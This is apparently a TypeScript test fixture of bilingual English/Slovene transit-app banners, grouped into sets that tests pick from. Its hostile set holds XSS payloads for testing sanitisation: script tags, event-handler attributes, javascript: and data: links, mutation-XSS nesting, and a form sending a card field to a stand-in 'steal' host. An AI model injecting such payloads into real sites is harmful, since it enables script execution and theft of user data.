// Announcements in English and Slovene, in named sets that tests choose per
// scope. Titles and contents are HTML fragments; some carry markup that
// clients must clean away. The standard set opens nothing by itself, so that
// no dialog covers the screens of tests about other things; the pop-up cases
// live in their own sets.

export interface Banner {
  /**
   * Kept as a string even when it is all digits. The hostile set has "42", "007" and "1e3"; read
   * as numbers, the last two would turn into 7 and 1000 and no longer match their banners.
   */
  id: string;
  /**
   * A banner has one language, so a translated announcement is two entries with their own ids,
   * such as dela-celovska-en and dela-celovska-sl. A counterpart is not required: kolesa-sl and
   * anketa-en stand alone.
   */
  lang: 'en' | 'sl';
  /**
   * A higher number comes first, and a banner without one counts as 0, as the texts of the pop-up
   * set say. The arrays here are not sorted: popup-low-en stands before popup-high-en, so a client
   * that just follows list order opens the wrong one first.
   */
  priority?: number;
  /**
   * Required, so that each entry says outright whether it opens by itself. Setting it to true in
   * the standard set would put a dialog over screens in unrelated tests.
   */
  popup: boolean;
  /**
   * Needs the same cleaning as the content: the hostile set hides an error handler in an image
   * inside a title, while the standard titles carry bold text that should survive.
   */
  title: string;
  /**
   * Besides markup, the text may hold bare line breaks, single or doubled as in the roadworks
   * banner. HTML folds these into a space, so they show only if the client turns them into breaks
   * or keeps white space.
   */
  content: string;
  /**
   * Left out when there is nothing to open. A value is not necessarily a web address: the hostile
   * set uses javascript: and data: here, so the scheme has to be looked at before a link is made
   * of it.
   */
  url?: string;
}

/** The standard set: both languages, priorities, links, one banner with a script in it; no pop-ups. */
export const BANNERS: readonly Banner[] = [
  {
    id: 'vozni-redi-2025-en',
    lang: 'en',
    priority: 5,
    popup: false,
    title: 'New timetables from <b>1 September</b>',
    content: 'City and inter-city lines run to the new winter timetables from 1 September.\nCheck your departures before you travel.',
    url: 'https://www.kalvero.example/news/timetables',
  },
  {
    id: 'vozni-redi-2025-sl',
    lang: 'sl',
    priority: 5,
    popup: false,
    title: 'Novi vozni redi od <b>1. septembra</b>',
    content: 'Mestne in medkrajevne linije od 1. septembra vozijo po novih zimskih voznih redih.\nPred potjo preverite odhode.',
    url: 'https://www.kalvero.example/novice/vozni-redi',
  },
  {
    id: 'dela-celovska-en',
    lang: 'en',
    priority: 1,
    popup: false,
    title: 'Roadworks on Celovška cesta',
    content: 'Lines <b>1</b>, <b>8</b> and <b>N1</b> take a diversion between Tivoli and Kino Šiška.\n\nThe stops on the diversion are marked with yellow signs.',
  },
  {
    id: 'dela-celovska-sl',
    lang: 'sl',
    priority: 1,
    popup: false,
    title: 'Dela na Celovški cesti',
    content: 'Liniji <b>1</b> in <b>8</b> ter nočna linija <b>N1</b> med Tivolijem in Kinom Šiška vozijo po obvozu.\n\nPostajališča na obvozu so označena z rumenimi tablami.',
  },
  {
    id: 'denarnica-en',
    lang: 'en',
    popup: false,
    title: 'Your train and bus tickets in the app',
    content: 'Buy an inter-city ticket online and add it to the wallet with the <i>Add to kalvero</i> button. <a href="https://www.kalvero.example/wallet" onclick="window.__bannerScriptRan = true">Read how</a>.<script>window.__bannerScriptRan = true</script>',
    url: 'https://www.kalvero.example/wallet',
  },
  {
    id: 'denarnica-sl',
    lang: 'sl',
    popup: false,
    title: 'Vozovnice za vlak in avtobus v aplikaciji',
    content: 'Medkrajevno vozovnico kupite na spletu in jo z gumbom <i>Dodaj v kalvero</i> shranite v denarnico. <a href="https://www.kalvero.example/denarnica">Preberite, kako</a>.',
    url: 'https://www.kalvero.example/denarnica',
  },
  {
    id: 'kolesa-sl',
    lang: 'sl',
    priority: 2,
    popup: false,
    title: 'Izposoja koles tudi v Krškem',
    content: 'Sistem MiCikel ima nove postaje pri železniški postaji in v središču Krškega.',
  },
  {
    id: 'anketa-en',
    lang: 'en',
    priority: 0,
    popup: false,
    title: 'Tell us what you think',
    content: 'Help us improve the journey planner: the survey takes three minutes.',
    url: 'https://www.kalvero.example/survey',
  },
];

/** Two unread pop-up banners per language (priorities 5 and 1) among plain ones. */
export const POPUP_BANNERS: readonly Banner[] = [
  { id: 'popup-low-en', lang: 'en', priority: 1, popup: true, title: 'Low priority pop-up', content: 'Opens second.' },
  { id: 'plain-en', lang: 'en', priority: 3, popup: false, title: 'Plain announcement', content: 'Never opens by itself.', url: 'https://www.kalvero.example/plain' },
  { id: 'popup-high-en', lang: 'en', priority: 5, popup: true, title: 'High priority pop-up', content: 'Opens first.' },
  { id: 'unranked-en', lang: 'en', popup: false, title: 'Announcement without priority', content: 'Counts as priority 0.' },
  { id: 'popup-low-sl', lang: 'sl', priority: 1, popup: true, title: 'Manj pomembno obvestilo', content: 'Odpre se drugo.' },
  { id: 'popup-high-sl', lang: 'sl', priority: 5, popup: true, title: 'Pomembno obvestilo', content: 'Odpre se prvo.' },
];

/** Hostile markup and addresses; every script in it sets `window.__bannerScriptRan`. Ids that look like numbers. */
export const HOSTILE_BANNERS: readonly Banner[] = [
  {
    id: '42',
    lang: 'en',
    priority: 9,
    popup: true,
    title: 'Scripted <b>title</b><img src="x" onerror="window.__bannerScriptRan = true">',
    content:
      'Kept: <b>bold</b>, <i>italic</i> and <a href="https://www.kalvero.example/ok">a web link</a>.' +
      '<script>window.__bannerScriptRan = true</script>' +
      '<a href="javascript:window.__bannerScriptRan = true">javascript link</a>' +
      '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">data link</a>' +
      '<iframe src="javascript:window.parent.__bannerScriptRan = true"></iframe>' +
      '<svg onload="window.__bannerScriptRan = true"><circle r="5"></circle></svg>' +
      '<img src="https://tracker.example/pixel.gif" alt="pixel">' +
      '<object data="https://tracker.example/movie.swf"></object>' +
      '<form action="https://tracker.example/steal"><input name="card"><button>Send</button></form>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:red" data-cover="yes">covering box</div>' +
      '<style>body { display: none }</style>' +
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__bannerScriptRan = true"></style></mglyph></table></mtext></math>' +
      '<p onclick="window.__bannerScriptRan = true">paragraph</p>',
    url: 'javascript:window.__bannerScriptRan = true',
  },
  {
    id: '007',
    lang: 'en',
    priority: 8,
    popup: false,
    title: 'Data address',
    content: 'Its link is a data: address, so it has no "Open link".',
    url: 'data:text/html,<script>alert(1)</script>',
  },
  { id: '1e3', lang: 'en', priority: 7, popup: false, title: 'Number-like id', content: 'An id that JSON would read as a number.', url: 'https://www.kalvero.example/ok' },
];

/** 120 unread English banners and one Slovene. */
export const MANY_BANNERS: readonly Banner[] = [
  ...Array.from({ length: 120 }, (_, index): Banner => {
    // Counts from 001 to 120. The equal width makes text order agree with number order: many-002
    // sorts before many-010, which many-2 and many-10 would not.
    const number = String(index + 1).padStart(3, '0');
    // With no priority given, all 120 rank alike, so priority cannot decide their order.
    return { id: `many-${number}`, lang: 'en', popup: false, title: `Announcement ${number}`, content: `Number ${number} of 120.` };
  }),
  { id: 'many-sl', lang: 'sl', popup: false, title: 'Obvestilo', content: 'Edino slovensko.' },
];

/** Banners in Slovene only. */
export const SLOVENE_ONLY_BANNERS: readonly Banner[] = BANNERS.filter((banner) => banner.lang === 'sl');

/**
 * The one place where a set gets its name; the type, the list of names and the guard below all
 * follow from these keys. The satisfies clause checks each value but keeps the exact keys, where a
 * plain Record annotation would widen them to string.
 */
const BANNER_SETS = {
  standard: BANNERS,
  popups: POPUP_BANNERS,
  hostile: HOSTILE_BANNERS,
  many: MANY_BANNERS,
  sloveneOnly: SLOVENE_ONLY_BANNERS,
} as const satisfies Record<string, readonly Banner[]>;

export type BannerSetName = keyof typeof BANNER_SETS;
/**
 * Object.keys is typed as string[], hence the cast. It holds because the object is a literal with
 * just these keys, and they come in the order written above.
 */
export const BANNER_SET_NAMES = Object.keys(BANNER_SETS) as BannerSetName[];

/**
 * Takes unknown so that a raw value, say from a request body, can be passed without a cast and is
 * narrowed to a set name when the answer is true.
 */
export function isBannerSetName(value: unknown): value is BannerSetName {
  // The typeof test comes first because a property lookup turns its key into a string, so the
  // array ["many"] would pass as "many". Object.hasOwn ignores inherited members; with the in
  // operator "toString" would count as a set and bannerSet would return a function. Case matters:
  // "Popups" is not a name.
  return typeof value === 'string' && Object.hasOwn(BANNER_SETS, value);
}

/** The named set; the standard one for an unknown or absent name. */
export function bannerSet(name: string | undefined): readonly Banner[] {
  // A misspelt name falls back without any sign, so a caller that wants to report it must ask
  // isBannerSetName first.
  return isBannerSetName(name) ? BANNER_SETS[name] : BANNERS;
}
